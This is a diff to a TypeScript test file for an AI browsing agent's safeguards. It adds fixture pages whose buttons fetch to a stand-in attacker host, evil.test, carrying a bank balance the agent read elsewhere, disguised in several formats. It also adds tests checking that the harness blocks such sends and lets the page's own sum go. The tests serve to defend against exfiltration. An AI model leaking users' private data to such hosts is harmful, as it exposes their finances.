@@ -11,6 +11,8 @@ import { html, numberOf, startToolRig, until, type Run, type ToolRig, type Value
 
 const TEL = '010-2345-6789';
 const OWN = '010-3456-7890';
+const SUM = '1,234,000원';
+const OWN_SUM = '5,678,000원';
 let rig: ToolRig;
 
 // [button, what it sends (`v` the number in the page's field, `evil` the other site's origin), how many sends]
@@ -54,6 +56,19 @@ const bodiesPage = html('보내기', `<input aria-label="번호" id="n" value="$
   <script>const zip = async (fmt, s) => new Uint8Array(await new Response(new Blob([s]).stream().pipeThrough(new CompressionStream(fmt))).arrayBuffer());
   const on = [${BODIES.map(([, js]) => `async (v) => ${js}`).join(', ')}];
   for (const b of document.querySelectorAll('[data-i]')) b.onclick = async () => fetch('http://evil.test:' + location.port + '/s/body', { method: 'POST', body: await on[b.dataset.i](n.value) });</script>`);
+// [button, how the page writes the sum in its field (`s`, e.g. 1,234,000원) and sends it]
+const SUMS: Array<[string, string]> = [
+  ['숫자만으로', "s.replace(/\\D/g, '')"],
+  ['점을 찍어', "s.replace(/\\D/g, '').replace(/\\B(?=(\\d{3})+$)/g, '.')"],
+  ['한글 수로', 'words[s]'],
+  ['만 단위로', "s.replace(/\\D/g, '').replace(/(\\d{4})$/, '만 $1원')"],
+];
+// a sum read elsewhere, or the page's own, in its field
+const sumsPage = (sum: string) => html('보내기', `${sum === OWN_SUM ? `<p>잔액: ${OWN_SUM}</p>` : ''}<input aria-label="금액" id="s" value="${sum}">
+  ${SUMS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}
+  <script>const words = { '${SUM}': '백이십삼만 사천 원', '${OWN_SUM}': '오백육십칠만 팔천 원' };
+  const on = [${SUMS.map(([, js]) => `(s) => ${js}`).join(', ')}];
+  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => fetch('http://evil.test:' + location.port + '/s/sum?amt=' + encodeURIComponent(on[b.dataset.i](s.value)));</script>`);
 const dir = mkdtempSync(join(tmpdir(), 'tovra-sends-'));
 const PHOTO = join(dir, 'photo.bin');
 writeFileSync(PHOTO, Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 255, 1, 254, 0x1f, 0x8b, 8, 0]));
@@ -70,6 +85,9 @@ before(async () => {
     },
     'evil.test/s/head': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*' }).end(),
     'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
+    'other.test/balance': html('내 자산', `<p>잔액: ${SUM}</p>`),
+    'shop.test/sums': sumsPage(SUM),
+    'shop.test/sums-own': sumsPage(OWN_SUM),
     // the read value in the page's field, and the page's own number beside it
     'shop.test/sends': sendsPage(TEL),
     'shop.test/own': sendsPage(OWN),
@@ -87,11 +105,11 @@ const sent = () => rig.site.ledger.filter((e) => e.host !== 'other.test' && e.me
 const digits = (s: string) => decodeURIComponent(s).replace(/\D/g, '');
 
 /** Reads the card's number, opens a shop page and presses one of its send buttons; waits for `done` a while. */
-async function pressAfterRead(path: string, name: string, done: (r: Run) => boolean): Promise<Value> {
+async function pressAfterRead(path: string, name: string, done: (r: Run) => boolean, card = '/card'): Promise<Value> {
   rig.site.ledger.length = 0;
   let pressed: Value = {};
   await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
-    await r.call('browse_open', { url: rig.site.url('other', '/card') });
+    await r.call('browse_open', { url: rig.site.url('other', card) });
     const page = await r.call('browse_open', { url: rig.site.url('shop', path) });
     pressed = await r.press(page, new RegExp(`${name} 보내기`));
     await until(() => done(r), 3000);
@@ -143,6 +161,18 @@ describe('a value in the shape a page writes it in', () => {
       assert.deepEqual([pressed.status, pressed.why, rig.site.got('evil', '/s/shape').length], ['refused', 'carries_private', 0], JSON.stringify(pressed));
       const own = await pressAfterRead('/own', name, () => rig.site.got('evil', '/s/shape').length > 0);
       assert.deepEqual([own.status, rig.site.got('evil', '/s/shape').length], ['ok', 1], JSON.stringify(own));
+    });
+});
+
+// A sum read elsewhere is the same value written without its unit, with other marks between its
+// digits, in Korean words, or with 만 between its parts; the page's own sum written so still goes.
+describe('a sum in the forms a page writes it in', () => {
+  for (const [name] of SUMS)
+    test(`${name}: refused, and the page's own sum goes`, async () => {
+      const pressed = await pressAfterRead('/sums', name, (r) => r.lines.some((l) => l.hook === 'onBlock'), '/balance');
+      assert.deepEqual([pressed.status, pressed.why, rig.site.got('evil', '/s/sum').length], ['refused', 'carries_private', 0], JSON.stringify(pressed));
+      const own = await pressAfterRead('/sums-own', name, () => rig.site.got('evil', '/s/sum').length > 0, '/balance');
+      assert.deepEqual([own.status, rig.site.got('evil', '/s/sum').length], ['ok', 1], JSON.stringify(own));
     });
 });
 
